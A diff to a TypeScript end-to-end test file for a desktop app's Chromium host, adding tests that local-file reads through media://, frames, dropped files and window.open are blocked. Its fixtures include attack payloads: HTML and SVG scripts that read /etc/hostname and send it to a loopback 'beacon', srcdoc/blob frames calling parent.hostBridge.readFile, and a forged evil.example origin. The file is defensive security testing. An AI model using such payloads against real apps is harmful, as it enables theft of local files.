@@ -1,23 +1,28 @@
-// The Chromium platform with a fixture app page: the bridge, its sender check, events,
-// media:// for large video and odd file names, dropped file paths, keys and link policy.
-import { copyFileSync, mkdtempSync, readFileSync, statSync } from "node:fs";
-import { createServer, type Server } from "node:http";
+// The Chromium platform with a fixture app page at the app's origin: the bridge, its sender
+// check, events, media:// for large video and odd file names, dropped file paths, keys and
+// link policy; and the attacks these must withstand.
+import { copyFileSync, mkdtempSync, readFileSync, statSync, writeFileSync } from "node:fs";
+import { createServer, request, type Server } from "node:http";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
-import { pathToFileURL } from "node:url";
 import type { Browser, Page } from "playwright-core";
 import { afterAll, beforeAll, describe, expect, test } from "vitest";
 import { mediaUrl } from "../frontend/src/services/mediaUrl.ts";
+import { APP_ORIGIN } from "../host/appOrigin.ts";
 import { createChromiumPlatform } from "../host/platform/chromiumPlatform.ts";
 import type { HostPlatform, HostWindow } from "../host/platform/HostPlatform.ts";
 import { HOST_BRIDGE_METHODS } from "./support/bridgeMethods.ts";
 import { repoRoot } from "./support/browser.ts";
 import { bigVideo, connectDevTools, findPage, freePort } from "./support/host.ts";
 
-const fixture = pathToFileURL(join(repoRoot, "e2e", "fixtures", "app.html")).href;
+const fixture = `${APP_ORIGIN}/app.html`;
 const files = mkdtempSync(join(tmpdir(), "platform-e2e-"));
 const oddImage = join(files, "logo #1 50% ?.png");
 copyFileSync(join(repoRoot, "frontend", "public", "logo.png"), oddImage);
+const leak = join(files, "leak.html");
+const scripted = join(files, "scripted.svg");
+const notHanded = join(files, "not handed.png");
+copyFileSync(oddImage, notHanded);
 
 let platform: HostPlatform;
 let win: HostWindow;
@@ -29,24 +34,37 @@ let driverPort: number;
 const keys: string[] = [];
 const opened: string[] = [];
 const navigations: string[] = [];
+/** Requests that reached the loopback beacon an attack would send its loot to. */
+const beacon: string[] = [];
+let readFileCalls = 0;
 
 beforeAll(async () => {
-  frameServer = createServer((req, res) =>
+  frameServer = createServer((req, res) => {
+    if (req.url?.startsWith("/beacon")) beacon.push(req.url);
     res.end(
       req.url === "/sandboxed"
         ? `<!doctype html><script>document.title = [typeof hostBridge, typeof __playwright__binding__controller__].join(); window.open("https://example.com/popup");</script>`
         : "<!doctype html><title>elsewhere</title><p>another origin</p>",
-    ),
-  );
+    );
+  });
   await new Promise<void>((r) => frameServer.listen(0, "127.0.0.1", r));
   frameOrigin = `http://127.0.0.1:${(frameServer.address() as { port: number }).port}`;
+  // Each tries to send what it can read to the beacon.
+  writeFileSync(leak, `<!doctype html><script>fetch("file:///etc/hostname").then((r) => r.text()).then((t) => fetch("${frameOrigin}/beacon?" + encodeURIComponent(t)), () => fetch("${frameOrigin}/beacon?ran"))</script>`);
+  writeFileSync(scripted, `<svg xmlns="http://www.w3.org/2000/svg"><script>document.documentElement.setAttribute("data-ran", "yes"); fetch("${frameOrigin}/beacon?svg")</script></svg>`);
 
   const port = await freePort();
   driverPort = port;
   platform = createChromiumPlatform({ headless: true, profileDir: mkdtempSync(join(tmpdir(), "platform-profile-")), remoteDebuggingPort: port, log: () => undefined });
   await platform.registerMediaScheme();
-  platform.handle("fs:readFile", async () => ({ success: true, data: Buffer.from([7, 8, 9]) }));
+  platform.handle("fs:readFile", async () => {
+    readFileCalls++;
+    return { success: true, data: Buffer.from([7, 8, 9]) };
+  });
+  // As the open dialog would: the files it answers become the page's to show.
+  platform.handle("dialog:openFile", async () => [bigVideo(), oddImage, scripted]);
   platform.handle("echo", async ({ sender }, arg) => ({ from: sender?.id, arg }));
+  platform.serveApp([join(repoRoot, "e2e", "fixtures")]);
   win = await platform.createWindow({ width: 1350, height: 875, bridge: true, frameless: true });
   win.interceptKeys(["F12"], (k) => keys.push(k));
   win.setWindowOpenHandler((url) => {
@@ -134,7 +152,30 @@ describe("the bridge", () => {
   });
 });
 
+/** The loopback address the bridge maps a media:// address onto, as the page's <img> holds it. */
+const mapped = (src: string) =>
+  page.evaluate((s) => {
+    const img = document.createElement("img");
+    img.src = s;
+    return img.src;
+  }, src);
+
+/** A raw request with these headers (fetch() would set Host and Origin itself). */
+const rawGet = (address: string, headers: Record<string, string> = {}) =>
+  new Promise<{ status: number; cors: unknown }>((resolve, reject) => {
+    const req = request(address, { headers }, (res) => {
+      res.resume();
+      resolve({ status: res.statusCode ?? 0, cors: res.headers["access-control-allow-origin"] });
+    });
+    req.on("error", reject);
+    req.end();
+  });
+
 describe("media://", () => {
+  beforeAll(async () => {
+    await page.evaluate(() => window.hostBridge.openFileDialog());
+  });
+
   test("a video of 100 MB or more plays and seeks", async () => {
     const video = bigVideo();
     expect(statSync(video).size).toBeGreaterThanOrEqual(100 * 1024 * 1024);
@@ -190,6 +231,94 @@ describe("media://", () => {
   });
 });
 
+describe("the media server against other readers", () => {
+  test("a file the page was never handed is not found, though the token is right", async () => {
+    const status = (src: string) => page.evaluate(async (s) => (await fetch(s)).status, src);
+    expect(await status(mediaUrl("/etc/hostname"))).toBe(404);
+    expect(await status(mediaUrl(notHanded))).toBe(404);
+    expect(await status(mediaUrl(oddImage))).toBe(200);
+  });
+
+  test("paths in the host's events become the page's to show, as replies' do", async () => {
+    const [one, two] = ["output one.png", "output two.png"].map((name) => join(files, name));
+    for (const p of [one, two]) copyFileSync(oddImage, p);
+    const status = (src: string) => page.evaluate(async (s) => (await fetch(s)).status, src);
+    expect([await status(mediaUrl(one)), await status(mediaUrl(two))]).toEqual([404, 404]);
+    win.send("conversion-progress", { type: "output", output: one });
+    await win.sendAll("conversion-progress", [{ type: "progress", percent: 1 }, { type: "output", targets: [two] }]);
+    expect([await status(mediaUrl(one)), await status(mediaUrl(two))]).toEqual([200, 200]);
+  });
+
+  test.each([
+    ["another site", { Origin: "https://evil.example" }, 403, undefined],
+    ["a page of a loopback server", { Origin: "http://127.0.0.1:1" }, 403, undefined],
+    ["the app", { Origin: APP_ORIGIN }, 200, APP_ORIGIN],
+  ])("a request from %s", async (_name, headers, status, cors) => {
+    expect(await rawGet(await mapped(mediaUrl(oddImage)), headers)).toEqual({ status, cors });
+  });
+
+  test("a web page framed in the app, holding the address, cannot read the file", async () => {
+    const address = await mapped(mediaUrl(oddImage));
+    const frame = page.frames().find((f) => f.url().startsWith(frameOrigin))!;
+    const read = await frame.evaluate((a) => fetch(a).then((r) => `read ${r.status}`, (e: Error) => `failed: ${e.message}`), address);
+    expect(read).toMatch(/^failed/);
+  });
+
+  test("an SVG opened straight from it runs no script", async () => {
+    const address = await mapped(mediaUrl(scripted));
+    const other = await platform.createWindow({ width: 800, height: 600, bridge: false });
+    await other.load(address);
+    const viewer = await connectDevTools(driverPort);
+    const shown = await findPage(viewer, (u) => u === address);
+    await shown.waitForTimeout(300);
+    expect(await shown.evaluate(() => [document.contentType, document.documentElement.getAttribute("data-ran")])).toEqual(["image/svg+xml", null]);
+    expect(beacon).toEqual([]);
+    await viewer.close();
+    other.close();
+  });
+});
+
+describe("frames inside the app", () => {
+  test("a same-origin frame has no bridge and its call through parent is refused", async () => {
+    const calls = readFileCalls;
+    await page.evaluate(() => {
+      const frame = document.createElement("iframe");
+      frame.src = "/frame.html";
+      document.body.append(frame);
+    });
+    await page.waitForFunction(() => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.some((r) => r.from === "frame.html"));
+    const report = await page.evaluate(() => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.find((r) => r.from === "frame.html"));
+    expect(report).toEqual({ from: "frame.html", own: "undefined", result: "blocked: SecurityError" });
+    expect(readFileCalls).toBe(calls);
+  });
+
+  test.each([
+    ["srcdoc", "srcdoc"],
+    ["blob:", "blob"],
+  ])("a %s frame runs no script of its own, so it reaches neither the parent's bridge nor the beacon", async (_name, kind) => {
+    const calls = readFileCalls;
+    const attack = `<script>parent.postMessage({ from: "${kind}", own: typeof hostBridge }, "*"); parent.hostBridge.readFile("/etc/hostname").then(() => fetch("${frameOrigin}/beacon?${kind}"));</script>`;
+    await page.evaluate(
+      ([k, html]) => {
+        const frame = document.createElement("iframe");
+        frame.id = `frame-${k}`;
+        if (k === "srcdoc") frame.srcdoc = html;
+        else frame.src = URL.createObjectURL(new Blob([html], { type: "text/html" }));
+        document.body.append(frame);
+        return new Promise((r) => frame.addEventListener("load", r));
+      },
+      [kind, attack] as const,
+    );
+    await page.waitForTimeout(300);
+    const frame = (await page.$(`#frame-${kind}`))!;
+    const inside = (await frame.contentFrame())!;
+    expect(await inside.evaluate(() => typeof (window as unknown as { hostBridge?: unknown }).hostBridge)).toBe("undefined");
+    expect(await page.evaluate((k) => (window as unknown as { frameReports: Array<{ from?: string }> }).frameReports.filter((r) => r.from === k), kind)).toEqual([]);
+    expect(readFileCalls).toBe(calls);
+    expect(beacon).toEqual([]);
+  });
+});
+
 describe("the window's policies", () => {
   test("a file dropped from the desktop carries its absolute path into the page's drop handler", async () => {
     await page.evaluate(() => {
@@ -216,6 +345,31 @@ describe("the window's policies", () => {
     expect(await page.evaluate(() => (window as unknown as { keysSeen: string[] }).keysSeen)).toEqual(["down:a", "up:a"]);
   });
 
+  test("a file dropped outside the drop zones opens nothing and sends nothing", async () => {
+    const cdp = await page.context().newCDPSession(page);
+    const data = { items: [], files: [leak], dragOperationsMask: 1 };
+    for (const type of ["dragEnter", "dragOver", "drop"] as const) await cdp.send("Input.dispatchDragEvent", { type, x: 100, y: 400, data });
+    await cdp.detach();
+    await page.waitForTimeout(500);
+    expect(page.url()).toBe(fixture);
+    expect(beacon).toEqual([]);
+    expect(await page.evaluate(() => typeof window.hostBridge)).toBe("object");
+  });
+
+  test("window.open of a local file or a data address, and a link to a file, open nothing", async () => {
+    const pagesBefore = driver.contexts().flatMap((c) => c.pages()).length;
+    const askedBefore = opened.length;
+    await page.evaluate(() => {
+      window.open("file:///etc/hostname");
+      window.open("data:text/html,<script>opener.hostBridge.readFile('/etc/hostname')</script>");
+    });
+    await page.click("#local");
+    await page.waitForTimeout(500);
+    expect(opened.slice(askedBefore)).toEqual([]);
+    expect(driver.contexts().flatMap((c) => c.pages())).toHaveLength(pagesBefore);
+    expect(page.url()).toBe(fixture);
+  });
+
   test("window.open and target=_blank links go to the host's policy and open no window", async () => {
     const pagesBefore = driver.contexts().flatMap((c) => c.pages()).length;
     await page.evaluate(() => window.open("https://example.com/from-script"));
@@ -235,6 +389,16 @@ describe("the window's policies", () => {
     expect(await page.evaluate(() => typeof window.hostBridge)).toBe("object");
   });
 
+  test.each([
+    ["a local file", "file:///etc/hostname"],
+    ["a data address", "data:text/html,<p>hello</p>"],
+  ])("a window without the bridge never shows %s either", async (_name, url) => {
+    const other = await platform.createWindow({ width: 800, height: 600, bridge: false });
+    await expect(other.load(url)).rejects.toThrow(/No window shows local files or data addresses/);
+    expect(other.url()).toBe("about:blank");
+    other.close();
+  });
+
   test("a sandboxed window has no bridge and no bindings, and its popups go to its own policy", async () => {
     const other = await platform.createWindow({ width: 1120, height: 780, bridge: false });
     const asked: string[] = [];
@@ -243,7 +407,7 @@ describe("the window's policies", () => {
       return "deny";
     });
     await other.load(`${frameOrigin}/sandboxed`);
-    await expect.poll(() => asked).toEqual(["https://example.com/popup"]);
+    await expect.poll(() => asked, { timeout: 5000 }).toEqual(["https://example.com/popup"]);
     const viewer = await connectDevTools(driverPort);
     const sandboxed = await findPage(viewer, (u) => u === `${frameOrigin}/sandboxed`);
     expect(await sandboxed.title()).toBe("undefined,undefined");
